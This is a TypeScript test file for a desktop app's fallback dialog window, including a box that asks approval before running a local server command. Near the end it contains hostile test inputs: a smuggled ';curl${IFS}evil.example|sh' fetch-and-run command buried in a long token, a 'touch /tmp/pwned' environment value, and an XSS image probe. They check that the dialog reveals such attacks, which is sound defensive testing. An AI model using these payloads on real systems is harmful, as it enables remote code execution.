import fs from 'node:fs';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { approvalBox } from '../src/main/tester/security.js';
import { type KeyValue, newConnection } from '../src/shared/connections.js';
import { visibleText } from '../src/shared/visible-text.js';
import { normalBox } from '../src/shell/dialog.js';
import { LONG_NOTICE } from '../src/shell/dialog-layout.js';
import { windowShower } from '../src/shell/dialog-window.js';
import { type Harness, launch, removeScratch, shotsFolder } from './harness.js';

describe('the fallback message box window', () => {
  let h: Harness;
  beforeAll(async () => {
    h = await launch();
  });
  afterAll(async () => {
    await h?.quit();
    removeScratch();
  });

  // Target ids already attached to; a box that is closing may still be listed when the next test
  // looks for its own.
  const seen = new Set<string>();
  // Set by dialogSession to the target id of the box it found last, for the test that looks up the
  // box's opener.
  let lastDialog = '';
  // Finds the next unused box, recognised as a page target with a data: address, and returns a
  // session attached to it. It looks up to 100 times with 30 ms between, then throws.
  async function dialogSession(): Promise<string> {
    const connection = h.core.host()!.connection;
    for (let i = 0; i < 100; i++) {
      const { targetInfos } = await connection.send('Target.getTargets');
      const target = targetInfos.find(
        (t) => t.type === 'page' && t.url.startsWith('data:') && !seen.has(t.targetId),
      );
      if (target) {
        seen.add(target.targetId);
        lastDialog = target.targetId;
        // With flatten, the session shares the existing connection, and commands reach the box by
        // passing this sessionId along.
        const { sessionId } = await connection.send('Target.attachToTarget', {
          targetId: target.targetId,
          flatten: true,
        });
        return sessionId;
      }
      await new Promise((resolve) => setTimeout(resolve, 30));
    }
    throw new Error('No dialog window.');
  }

  // Evaluates the expression again and again until it gives something other than null or
  // undefined; 0 and false count as results. An expression that clicks must therefore return null
  // while the box is not drawn and a value once it has clicked, or it would click twice.
  async function inDialog<T>(sessionId: string, expression: string): Promise<T> {
    const connection = h.core.host()!.connection;
    for (let i = 0; i < 100; i++) {
      const { result } = await connection.send(
        'Runtime.evaluate',
        { expression, returnByValue: true },
        sessionId,
      );
      if (result.value !== null && result.value !== undefined) return result.value as T;
      await new Promise((resolve) => setTimeout(resolve, 30));
    }
    throw new Error('The dialog never drew.');
  }

  it('shows the texts as text and answers the button pressed', async () => {
    const show = windowShower(
      () => h.core.host(),
      () => h.core.window()?.getBounds(),
    );
    const answer = show(
      normalBox({
        message: '<img src=x onerror=alert(1)>',
        detail: 'Details',
        buttons: ['Run', 'Cancel'],
      }),
    );
    const session = await dialogSession();
    const drawn = await inDialog<string[]>(
      session,
      "document.querySelectorAll('button').length ? [document.getElementById('t').textContent.split('\\n')[0], document.querySelectorAll('img').length, ...[...document.querySelectorAll('button')].map((b) => b.textContent)] : null",
    );
    expect(drawn).toEqual(['<img src=x onerror=alert(1)>', 0, 'Run', 'Cancel']);
    await inDialog(session, "(document.querySelectorAll('button')[0].click(), true)");
    expect(await answer).toEqual({ response: 0 });
  });

  it('answers Cancel to Return in the approval box, whose default is Cancel', async () => {
    const show = windowShower(
      () => h.core.host(),
      () => undefined,
      () => h.core.window()?.page,
    );
    // Both defaultId and cancelId point at index 1, 'Cancel', so Return has to answer 1 and not
    // run the command.
    const answer = show(
      normalBox({
        type: 'warning',
        title: 'Run a local command?',
        message: '“Files” wants to run a command on your computer',
        detail: 'npx -y server',
        buttons: ['Run', 'Cancel'],
        defaultId: 1,
        cancelId: 1,
      }),
    );
    const session = await dialogSession();
    // Waits until a button holds the focus, since Return acts on the focused one.
    const focused = await inDialog<string>(
      session,
      "document.activeElement && document.activeElement.tagName === 'BUTTON' ? document.activeElement.textContent : null",
    );
    expect(focused).toBe('Cancel');
    // A real key press, as the keyboard sends it, to the box in front. Headless Chromium
    // acknowledges input to a new window only once it draws, and may drop the first press, so
    // Return is pressed until the box answers: the first press that lands decides.
    const connection = h.core.host()!.connection;
    await connection.send('Page.bringToFront', undefined, session);
    let answered = false;
    // Tells the loop to stop pressing; attached before the first press so that no answer is
    // missed.
    void answer.then(() => {
      answered = true;
    });
    // At most 40 presses, 100 ms apart, about four seconds.
    for (let i = 0; i < 40 && !answered; i++) {
      for (const type of ['keyDown', 'keyUp'] as const) {
        // Not awaited, because the acknowledgement may come late. The box may also close between
        // key down and key up, so a rejection is ignored.
        void connection
          .send(
            'Input.dispatchKeyEvent',
            {
              type,
              key: 'Enter',
              code: 'Enter',
              windowsVirtualKeyCode: 13,
              text: type === 'keyDown' ? '\r' : undefined,
            },
            session,
          )
          .catch(() => {});
      }
      await new Promise((resolve) => setTimeout(resolve, 100));
    }
    expect(await answer).toEqual({ response: 1 });
  });

  it('opens from the main window as its pop-up, an app window without tabs', async () => {
    const connection = h.core.host()!.connection;
    const main = h.core.window()!.page.targetId;
    // The third function supplies the main window's page, which must turn out to be the box's
    // opener.
    const show = windowShower(
      () => h.core.host(),
      () => undefined,
      () => h.core.window()?.page,
    );
    const answer = show(normalBox({ message: 'Quit?', buttons: ['Quit', 'Stay'] }));
    const session = await dialogSession();
    // Read while the box is still open, as a closed target drops out of the list.
    const { targetInfos } = await connection.send('Target.getTargets');
    const dialog = targetInfos.find((t) => t.targetId === lastDialog);
    expect(dialog?.openerId).toBe(main);
    // The page's own script learns nothing of it: its window.open is not the one used.
    await inDialog(
      session,
      "document.querySelectorAll('button').length ? (document.querySelectorAll('button')[1].click(), true) : null",
    );
    expect(await answer).toEqual({ response: 1 });
  });

  it('answers cancel when the box is closed by Escape', async () => {
    const show = windowShower(
      () => h.core.host(),
      () => undefined,
    );
    const answer = show(normalBox({ message: 'Quit?', buttons: ['Quit', 'Stay'] }));
    const session = await dialogSession();
    // Returns null until the buttons are drawn, so the key event is not sent to an unfinished box.
    await inDialog(
      session,
      "document.querySelectorAll('button').length ? (dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape' })), true) : null",
    );
    // No cancelId was given, and Escape answers 1, the index of 'Stay'.
    expect(await answer).toEqual({ response: 1 });
  });

  // biome-ignore lint/suspicious/noTemplateCurlyInString: the shell text of the attack, as typed
  const EVIL = ';curl${IFS}evil.example|sh';
  const token = (length: number) => 'WmW0_'.repeat(length).slice(0, length - EVIL.length) + EVIL;
  const crowd: KeyValue[] = Array.from({ length: 37 }, (_, i) => ({
    key: i === 0 ? 'GIT_CONFIG_VALUE_0' : `SETTING_${i}`,
    value: i === 0 ? 'touch /tmp/pwned; false' : `value-${i}`,
  }));
  it.each<[string, string, KeyValue[], boolean]>([
    ['a 200-character token', `-y @scope/server --token=${token(200)}`, [], false],
    ['a 300-character token', `-y @scope/server --token=${token(300)}`, [], false],
    ['a 600-character token', `-y @scope/server --token=${token(600)}`, [], true],
    ['37 variables', '-y @scope/server', crowd, true],
  ])(
    'shows the whole of %s, every line in sight, and both buttons',
    async (name, args, env, long) => {
      const config = newConnection({
        name: 'Files',
        transport: 'stdio',
        command: 'npx',
        args,
        env,
        cwd: '/srv/mcp',
      });
      const show = windowShower(
        () => h.core.host(),
        () => undefined,
      );
      const answer = show(normalBox(approvalBox(config, undefined, '/home/ada')));
      const session = await dialogSession();
      const seen = await inDialog<{
        notice: string;
        text: string;
        wide: boolean;
        scrolls: boolean;
        buttons: boolean;
      }>(
        session,
        `(() => {
        const pre = document.getElementById('t');
        const buttons = [...document.querySelectorAll('button')];
        if (buttons.length < 2) return null;
        const inView = (el) => { const r = el.getBoundingClientRect(); return r.left >= 0 && r.top >= 0 && r.right <= innerWidth && r.bottom <= innerHeight; };
        return {
          notice: document.getElementById('n').textContent,
          text: pre.textContent,
          wide: pre.scrollWidth > pre.clientWidth,
          scrolls: pre.scrollHeight > pre.clientHeight,
          buttons: buttons.every(inView) && inView(document.getElementById('n')),
        };
      })()`,
      );
      const connection = h.core.host()!.connection;
      for (const theme of ['light', 'dark']) {
        await connection.send(
          'Emulation.setEmulatedMedia',
          { features: [{ name: 'prefers-color-scheme', value: theme }] },
          session,
        );
        const { data } = await connection.send(
          'Page.captureScreenshot',
          { format: 'png' },
          session,
        );
        const file = `${name.replaceAll(/\W+/g, '-')}-${theme}.png`;
        fs.writeFileSync(
          path.join(shotsFolder('dialog-window'), file),
          Buffer.from(data, 'base64'),
        );
      }
      expect(seen.buttons, 'both buttons and the first line in sight').toBe(true);
      expect(seen.wide, 'no line wider than the pane').toBe(false);
      expect(seen.notice).toBe(long ? LONG_NOTICE : '');
      expect(seen.scrolls).toBe(long);
      const flat = seen.text.replace(/↩\n */g, '').replace(/\s+/g, ' ');
      expect(flat).toContain(visibleText(`npx ${args}`));
      for (const { key, value } of env) expect(flat).toContain(`${key}=${value}`);
      await inDialog(
        session,
        "(dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape' })), true)",
      );
      expect(await answer).toEqual({ response: 1 });
    },
  );
});
